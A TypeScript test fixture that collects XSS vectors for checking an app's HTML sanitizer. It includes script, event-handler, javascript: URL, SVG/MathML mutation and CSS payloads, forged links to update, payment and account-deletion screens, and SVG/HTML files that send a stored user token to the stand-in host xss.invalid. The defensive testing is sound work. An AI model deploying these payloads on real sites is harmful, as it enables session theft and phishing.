// Our own corpus of hostile HTML for every field the app renders as rich text. Each vector, if it ever
// ran, would call `alert`, bump `top.__xss`, or fetch from xss.invalid; the tests count all three.
// Plain web images and media are content the renderer keeps on purpose, so no vector relies on them.

/** Code a vector runs: both a dialog and a window side effect, no quotes so it fits in any attribute. */
const J = 'top.__xss=(top.__xss||0)+1;alert(document.domain)'
/** An address no request may ever reach. */
const U = 'http://xss.invalid/x'
/**
 * Encodes the UTF-8 bytes, so "<svg" becomes "PHN2Zw==". Inside a data: address the markup is then
 * invisible to a search for tag or handler names, and the renderer has to decide by the kind of
 * address alone.
 */
const B64 = (text: string): string => Buffer.from(text, 'utf8').toString('base64')

/**
 * The script element in the spellings a parser accepts: capitals, a slash where the blank would
 * be, and inside SVG or MathML, where an SVG script takes its address from href instead of src.
 * The nested form is aimed at filters that cut text once: taking "<script>" out of
 * "<scr<script>ipt>" leaves a new "<script>" behind. Removing the known spellings one by one is
 * therefore not enough to pass.
 */
const scriptForms = [
  `<script>${J}</script>`,
  `<SCRIPT>${J}</SCRIPT>`,
  `<script src=${U}></script>`,
  `<script/x>${J}</script>`,
  `<script type=module>${J}</script>`,
  `<scr<script>ipt>${J}</scr</script>ipt>`,
  `<script>/*<!--*/${J}//--></script>`,
  `<script src="data:,${J}"></script>`,
  `<svg><script>${J}</script></svg>`,
  `<svg><script href="data:,${J}"></script></svg>`,
  `<math><script>${J}</script></math>`,
  `<div><script>${J}</script></div>`,
]

/**
 * Code in event attributes. Many fire without the student's help, through a failing picture, a
 * load, autofocus or an animation; others wait for a pointer, a submit or a click, and the last
 * carries an id by which a test can find and click it. The unquoted forms work only while the
 * payload has no blanks, quotes or angle brackets. One vector writes the first letter as "&#x74;",
 * which the parser turns back into "t" before the code runs. The elements are varied, an unknown
 * one included, so a list of known tags does not cover them.
 */
const handlers = [
  `<img src=x onerror=${J}>`,
  `<img src="x" onerror="${J}">`,
  `<IMG SRC=x ONERROR=${J}>`,
  `<img src=x:x onerror=${J}//`,
  `<img/src=x/onerror=${J}>`,
  `<img src=x onerror=&#x74;op.__xss=1;alert(1)>`,
  `<svg onload=${J}>`,
  `<svg><g onload=${J}></g></svg>`,
  `<body onload=${J}>`,
  `<body onpageshow=${J}>`,
  `<input autofocus onfocus=${J}>`,
  `<select autofocus onfocus=${J}></select>`,
  `<textarea autofocus onfocus=${J}></textarea>`,
  `<details open ontoggle=${J}>x</details>`,
  `<video><source onerror=${J}></video>`,
  `<video src=x onerror=${J}></video>`,
  `<audio src=x onerror=${J}></audio>`,
  `<iframe onload=${J}></iframe>`,
  `<marquee onstart=${J}>x</marquee>`,
  `<div onmouseover=${J} style="width:100%;height:400px">hover</div>`,
  `<div tabindex=1 autofocus onfocusin=${J}>x</div>`,
  `<object data=x onerror=${J}></object>`,
  `<style onload=${J}></style>`,
  `<link rel=stylesheet href=x onerror=${J}>`,
  `<picture><source srcset=x><img onerror=${J}></picture>`,
  `<style>@keyframes q{}</style><div style="animation-name:q" onanimationstart=${J}></div>`,
  `<div style="transition:outline 1s" ontransitionend=${J}></div>`,
  `<form onsubmit=${J}><input type=submit></form>`,
  `<frameset onload=${J}>`,
  `<img src=x onerror="${J}" onload="${J}">`,
  `<image src=x onerror=${J}>`,
  `<table background=x onerror=${J}></table>`,
  `<track src=x onerror=${J}>`,
  `<div onpointerenter=${J}>x</div>`,
  `<x onclick=${J} id=xss-click>click</x>`,
]

/**
 * Addresses that run code instead of naming a place. The parser decodes entities first, and the
 * browser then ignores capitals, leading blanks and tabs inside the scheme: "jav&#x09;ascript:"
 * arrives as "javascript:". Comparing the raw attribute text would miss these, so a check has to
 * look at the address as the browser will read it. The same address also sits in src, data,
 * action, formaction and a refresh header, not just in links, and the data: forms carry a whole
 * document or drawing of their own.
 */
const schemes = [
  `<a href="javascript:${J}">a</a>`,
  `<a href="JaVaScRiPt:${J}">a</a>`,
  `<a href="&#106;avascript:${J}">a</a>`,
  `<a href="jav&#x09;ascript:${J}">a</a>`,
  `<a href=" javascript:${J}">a</a>`,
  `<a href="javas\0cript:${J}">a</a>`,
  `<a href="vbscript:msgbox(1)">a</a>`,
  `<a href="data:text/html,<script>${J}</script>">a</a>`,
  `<a href="data:text/html;base64,${B64(`<script>${J}</script>`)}">a</a>`,
  `<iframe src="javascript:${J}"></iframe>`,
  `<iframe src="data:text/html,<script>${J}</script>"></iframe>`,
  `<iframe srcdoc="<script>${J}</script>"></iframe>`,
  `<object data="javascript:${J}"></object>`,
  `<object data="data:text/html;base64,${B64(`<script>${J}</script>`)}"></object>`,
  `<embed src="javascript:${J}">`,
  `<embed src="data:image/svg+xml;base64,${B64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${J}"/>`)}">`,
  `<form action="javascript:${J}"><button>go</button></form>`,
  `<button formaction="javascript:${J}">go</button>`,
  `<isindex action="javascript:${J}" type=image>`,
  `<area href="javascript:${J}">`,
  `<base href="javascript:${J}//">`,
  `<img src="javascript:${J}">`,
  `<img src="data:image/svg+xml;base64,${B64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${J}"/>`)}">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${J}">`,
  `<a href="file:///etc/passwd">a</a>`,
]

/**
 * SVG and MathML follow other parsing rules than HTML. An animation can write an attribute later,
 * so the address stands in "values" or "to" and the href looks harmless or is absent. The children
 * of foreignObject, desc and title are read as HTML again, and a style element inside SVG holds
 * tags, not raw text. The deep mglyph and mtext nestings can yield a different tree when cleaned
 * output is written out and parsed a second time, so a check of the first tree alone does not
 * settle them.
 */
const svgAndMath = [
  `<svg><animate onbegin=${J} attributeName=x dur=1s>`,
  `<svg><set attributeName=onmouseover to=${J}>`,
  `<svg><a><animate attributeName=href values=javascript:${J} /><text x=20 y=20>x</text></a></svg>`,
  `<svg><a xlink:href="javascript:${J}"><text x=20 y=20>x</text></a></svg>`,
  `<svg><use href="data:image/svg+xml;base64,${B64(`<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${J}"/></svg>`)}#x"></use></svg>`,
  `<svg><foreignObject><img src=x onerror=${J}></foreignObject></svg>`,
  `<svg><image href=x onerror=${J}></image></svg>`,
  `<svg><desc><img src=x onerror=${J}></desc></svg>`,
  `<svg><style><img src=x onerror=${J}></style></svg>`,
  `<svg><title><img src=x onerror=${J}></title></svg>`,
  `<math><mi xlink:href="javascript:${J}">x</mi></math>`,
  `<math><maction actiontype="statusline#" xlink:href="javascript:${J}">x</maction></math>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${J}>`,
  `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${J}>">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${J}>`,
  `<math href="javascript:${J}">x</math>`,
]

/**
 * Markup that is harmless text in one reading and a live tag in another. Inside textarea, title or
 * xmp the first matching end tag closes the element even between quotes, so the picture after it
 * becomes real. What noscript holds depends on whether the parser has scripting switched on, and
 * "<!-->" is already a complete comment. The last two vectors run nothing: their names and ids,
 * such as getElementById and cookie, can hide properties of the document or window that the app's
 * own code reads.
 */
const mutations = [
  `<noscript><p title="</noscript><img src=x onerror=${J}>"></noscript>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${J}>">`,
  `<listing>&lt;img src=1 onerror=${J}&gt;</listing>`,
  `<textarea><img title="</textarea><img src=x onerror=${J}>">`,
  `<title><img title="</title><img src=x onerror=${J}>">`,
  `<noembed><img title="</noembed><img src=x onerror=${J}>">`,
  `<xmp><img title="</xmp><img src=x onerror=${J}>">`,
  `<iframe><img title="</iframe><img src=x onerror=${J}>"></iframe>`,
  `<noframes><img title="</noframes><img src=x onerror=${J}>">`,
  `<select><template><style><img src=x onerror=${J}></style></template></select>`,
  `<template><script>${J}</script></template>`,
  `<template><img src=x onerror=${J}></template>`,
  `<!--><img src=x onerror=${J}>-->`,
  `<!-- --!><img src=x onerror=${J}>-->`,
  `<![CDATA[><img src=x onerror=${J}>]]>`,
  `<?xml ?><img src=x onerror=${J}>`,
  `<table><td><style></td><img src=x onerror=${J}></style></td></table>`,
  `<a title="&lt;/a&gt;&lt;img src=x onerror=${J}&gt;">x</a>`,
  `<div id="x"></div><img name=getElementById src=x><form id=__xss><input name=a></form>`,
  `<img name=cookie><img id=defaultView>`,
]

/**
 * Styles that fetch, run code in old engines or cover the screen. The doubled backslash leaves
 * "u\rl(" in the text, which CSS reads as "url(", so a search for the plain word finds nothing.
 * image-set, image and cross-fade take a quoted address without any url() around it. The fixed
 * overlay neither runs code nor sends a request, so only a look at the layout can tell whether it
 * got through.
 */
const css = [
  `<div style="background:url(javascript:${J})">x</div>`,
  `<div style="background-image:url(${U})">x</div>`,
  `<div style="background-image:u\\rl(${U})">x</div>`,
  `<div style="list-style-image:url(${U})">x</div>`,
  `<div style="width:expression(${J})">x</div>`,
  `<div style="behavior:url(${U})">x</div>`,
  `<div style="-moz-binding:url(${U}#x)">x</div>`,
  `<style>@import '${U}';</style>`,
  `<style>body{background:url(${U})}</style>`,
  `<link rel=stylesheet href=${U}>`,
  `<div style="position:fixed;inset:0;background:red;z-index:99999">overlay</div>`,
  `<p style="font-family:x;src:url(${U})">x</p>`,
  `<div style="background-image:image-set('${U}' 1x)">x</div>`,
  `<div style="background-image:-webkit-image-set('${U}' 1x)">x</div>`,
  `<div style="content:image('${U}')">x</div>`,
  `<div style="mask-image:cross-fade('${U}', '${U}', 50%)">x</div>`,
]

const loads = [
  `<meta http-equiv="refresh" content="0;url=${U}">`,
  `<base href="${U}/">`,
  `<img srcset="${U} 1x">`,
  `<video poster="${U}"></video>`,
  `<input type=image src=${U}>`,
  `<object data=${U}></object>`,
  `<embed src=${U}>`,
  `<iframe src=${U}></iframe>`,
  `<a ping=${U} href=#>x</a>`,
  `<table background=${U}><tr><td>x</td></tr></table>`,
  `<link rel=prefetch href=${U}>`,
  `<link rel=preload as=image href=${U}>`,
  `<portal src=${U}></portal>`,
]

/**
 * Input that the parser has to repair. The first and the last vector stop before the closing
 * bracket, so what they become depends on the text put after them. In "<div<img" the second
 * bracket belongs to the tag name, and the handler lands on an element of that odd name. The zero
 * characters inside "script" matter to tools that drop them and so join the word together again.
 * The backticks are escaped only for the template literal; the markup itself contains plain ones.
 */
const broken = [
  `<img src=x onerror=${J}`,
  `<img """><script>${J}</script>">`,
  `<<script>${J}//<</script>`,
  `<img src=x onerror=${J} <b>`,
  `<div<img src=x onerror=${J}>`,
  `</script><script>${J}</script>`,
  `"><script>${J}</script>`,
  `'><img src=x onerror=${J}>`,
  `<a href="x" <img src=x onerror=${J}>>`,
  `<scri\0pt>${J}</scri\0pt>`,
  `<img src=\`x\` onerror=${J}>`,
  `<p>unclosed <b>bold <i>and <img src=x onerror=${J}`,
]

/** A picture of the sandbox's own media, so that the vectors that need a tap target have one. */
export const XSS_PICTURE = '/images/articles/article-01.svg'
/**
 * Attributes only, without the tag, so that each vector can add its own usemap or style. The size
 * is fixed at 320 by 160 because the rectangular area below uses the coordinates 0,0,320,160: a
 * tap anywhere on the picture then hits it. The address is local, so loading the picture does not
 * count as a forbidden request.
 */
const PIC = `src="${XSS_PICTURE}" width=320 height=160 alt=pic`

// An image map leads a tap on a picture to its areas' addresses, past the handler that catches links.
const imageMaps = [
  `<img ${PIC} usemap="#m1"><map name="m1"><area shape="rect" coords="0,0,320,160" href="${U}"></map>`,
  `<img ${PIC} usemap="#m2"><map name="m2"><area shape="default" href="//xss.invalid/x"></map>`,
  `<img ${PIC} usemap="#m3"><map name="m3"><area shape="default" href="/index.html"></map>`,
  `<img ${PIC} usemap="#m4"><map name="m4"><area shape="default" href="/pages/update/update-popup?obj=%7B%7D"></map>`,
  `<img ${PIC} usemap="#user-content-m5"><map name="m5"><area shape="default" href="https://xss.invalid/"></map>`,
  `<map name="m6"><area shape="default" href="${U}" alt="area"></map><img ${PIC} usemap="#m6">`,
]

// Content that paints over the app's own bars, or takes the taps meant for them.
const overlays = [
  `<div id="splash">splash</div>`,
  `<div id="app">app</div><div name="splash">named</div>`,
  `<div style="position:/**/fixed;inset:0;z-index:2147483647;background:rgba(200,0,0,.4)">comment in the value</div>`,
  `<div style="position:absolute; top:0; left:0; width:100vw; height:100vh; z-index:2147483647; background:rgba(200,0,0,.4)">absolute</div>`,
  `<div style="position:FIXED !important;top:0;right:0;bottom:0;left:0;z-index:99999;background:rgba(200,0,0,.4)">capitals</div>`,
  `<div style="position:sticky;top:0;z-index:99999;height:100vh;background:rgba(200,0,0,.4)">sticky</div>`,
  `<div style="pos\\ition:fixed;inset:0;background:rgba(200,0,0,.4)">escaped name</div>`,
  `<div style="position:fixed;inset:0;background:rgba(200,0,0,.4)" style="color:red">doubled attribute</div>`,
  `<div style="--p:fixed;position:var(--p);inset:0;background:rgba(200,0,0,.4)">custom property</div>`,
  `<div style="all:unset;position:fixed;inset:0;z-index:99999;background:rgba(200,0,0,.4)">all</div>`,
  `<div style="transform:translateY(-600px) scale(20);background:rgba(200,0,0,.4)">transform</div>`,
  `<div style="translate:0 -600px;scale:20;background:rgba(200,0,0,.4)">individual transforms</div>`,
  `<p style="margin-top:-2000px;padding-bottom:4000px;background:rgba(200,0,0,.4)">negative margin</p>`,
  `<div style="width:5000px;height:5000px;min-height:100vh;background:rgba(200,0,0,.4)">sizes</div>`,
  `<div style="filter:drop-shadow(0 -600px 0 red);backdrop-filter:blur(20px)">filters</div>`,
  `<div style="font-size:999px;line-height:40">huge text</div>`,
  `<img ${PIC} style="position:fixed;inset:0;width:100vw;height:100vh;z-index:99999">`,
  `<table style="position:fixed;inset:0;z-index:99999;background:rgba(200,0,0,.4)"><tr><td>table</td></tr></table>`,
  `<div class="qs-stack" style="background:rgba(200,0,0,.4)">the stack's class</div>`,
  `<div class="van-overlay" style="display:block">an overlay class</div>`,
  `<div class="home-notice">the notice's class</div>`,
  `<div popover="manual" id="pop">top layer</div><div popover>auto</div>`,
  `<div style="clip-path:inset(0);mask:none;position:fixed;inset:0">clip</div>`,
  `<div style="float:left;margin-left:-9999px;shape-outside:inset(0)">float</div>`,
]

/** The forged version record a link would hand the update dialog. */
const FORGED_VERSION = encodeURIComponent(
  JSON.stringify({ edition_name: '9.9.9', describe: '当前版本过低，请更新后继续使用', edition_url: `${U}/app.apk`, lowest_edition_number: 99999 }),
)

// Links to screens that a link in content may not open.
const forbiddenScreens = [
  `<a href="/pages/update/update-popup?obj=${FORGED_VERSION}">update</a>`,
  `<a href="pages/update/update-popup?obj=%7B%7D">update without the slash</a>`,
  `<a href="  /pages/update/update-popup#obj=1  ">update with blanks and a fragment</a>`,
  `<a href="/pages/login/riskVerify?type=sms">risk verification</a>`,
  `<a href="/pages/login/riskBlocked">restriction</a>`,
  `<a href="/pages/casher/casher?payment=${encodeURIComponent(JSON.stringify({ courseId: 1, price: 0 }))}">cashier</a>`,
  `<a href="/pages/my/logoutAccount">deletion</a>`,
  `<a href="/pages/login/login">sign-in</a>`,
  `<a href="/pages/login/school">school</a>`,
  `<a href="/pages/index/examCategory?url=${encodeURIComponent(`/pages/update/update-popup?obj=${FORGED_VERSION}`)}">chooser that returns to the update dialog</a>`,
]

/** A file under /storage/ that runs script when a document shows it: the e2e sandbox serves these. */
export const XSS_STORAGE_FILES: Readonly<Record<string, string>> = {
  'xss/hostile.svg': `<svg xmlns="http://www.w3.org/2000/svg"><script>top.__xss=(top.__xss||0)+1;new Image().src='${U}/?t='+parent.localStorage.getItem('userToken')</script></svg>`,
  'xss/hostile.html': `<!doctype html><script>top.__xss=(top.__xss||0)+1;new Image().src='${U}/?t='+parent.localStorage.getItem('userToken')</script>`,
}

/**
 * Does not encode its argument: each caller passes the address already encoded and so decides how
 * many layers there are. "%2F%09%2Fxss.invalid%2F" decodes to a slash, a tab and a slash before
 * the host; it starts like a local path, but browsers drop the tab and read "//xss.invalid/",
 * another host. "%252F" is still "%2F" after one decoding, which tests whether a later step
 * decodes again.
 */
const view = (url: string): string => `/pages/my/setting-html/setting-html?url=${url}`
// Document-view addresses that pass for a path of our own, or run with the app's origin.
const documentView = [
  `<a href="${view('%2F%09%2Fxss.invalid%2F')}">tab</a>`,
  `<a href="${view('%2F%0A%2Fxss.invalid%2F')}">line break</a>`,
  `<a href="${view('%2F%5Cxss.invalid%2F')}">backslash</a>`,
  `<a href="${view('%2F%20%2Fxss.invalid%2F')}">blank</a>`,
  `<a href="${view('%2F%2Fxss.invalid%2F')}">protocol-relative</a>`,
  `<a href="${view('%252F%252Fxss.invalid%252F')}">encoded twice</a>`,
  `<a href="${view('%20%2F%2Fxss.invalid')}">leading blank</a>`,
  `<a href="${view('javascript%3Atop.__xss%3D1')}">script address</a>`,
  `<a href="${view('%2Fstorage%2Fxss%2Fhostile.svg')}">script-bearing file of our origin</a>`,
  `<a href="${view('%2Fstorage%2Fxss%2Fhostile.html')}">script-bearing page of our origin</a>`,
  `<a href="${view('%2Fagreement%2F..%2Fstorage%2Fxss%2Fhostile.svg')}">dot segments out of a trusted page</a>`,
  `<a href="${view('%2Fagreement%2F%252e%252e%2Fstorage%2Fxss%2Fhostile.svg')}">encoded dot segments</a>`,
  `<a href="/pages/my/setting-html/setting-html?id=1&url=%2F%09%2Fxss.invalid">id and a tab</a>`,
]

/** The corpus by kind; a vector that leaves a tag open (the broken ones) swallows only its own kind's followers. */
const KINDS: readonly (readonly string[])[] = [
  scriptForms,
  handlers,
  schemes,
  svgAndMath,
  mutations,
  css,
  loads,
  imageMaps,
  overlays,
  forbiddenScreens,
  documentView,
  broken,
]

/**
 * All vectors in one flat list, in the order of KINDS. The broken ones come last, so in a joined
 * text their open tags have no other kind after them.
 */
export const XSS_VECTORS: readonly string[] = KINDS.flat()

/**
 * The vectors in groups of at most `size`, each kind starting a group of its own: an unclosed link
 * or formatting tag is carried on by the parser into every later vector of its group.
 */
export function vectorGroups(size: number): string[][] {
  // The size has to be at least 1: with 0 the inner loop would not advance and would push empty
  // groups without end.
  const groups: string[][] = []
  // The index starts again at 0 for each kind, so a group is cut short rather than filled up from
  // the next kind. The 13 vectors in loads with a size of 5 give groups of 5, 5 and 3, and the
  // image maps then open a new one.
  for (const kind of KINDS) for (let i = 0; i < kind.length; i += size) groups.push(kind.slice(i, i + size))
  // Joined in order, the groups contain exactly the entries of XSS_VECTORS. The arrays are new on
  // each call, so a caller may change them freely.
  return groups
}

/**
 * The bare host, for recognising a forbidden request whatever its scheme or path. It is written
 * out again in the address constant and in many vectors, so a change here has to be made there
 * too. Names under .invalid are reserved and do not resolve, so a request that does slip out
 * reaches no real server.
 */
export const XSS_HOST = 'xss.invalid'

/** Screens a link in content must never open: forged records, flows of their own, the account itself. */
export const NEVER_FROM_CONTENT: ReadonlySet<string> = new Set([
  '/pages/update/update-popup',
  '/pages/login/riskVerify',
  '/pages/login/riskBlocked',
  '/pages/casher/casher',
  '/pages/my/logoutAccount',
  '/pages/login/login',
  '/pages/login/school',
])
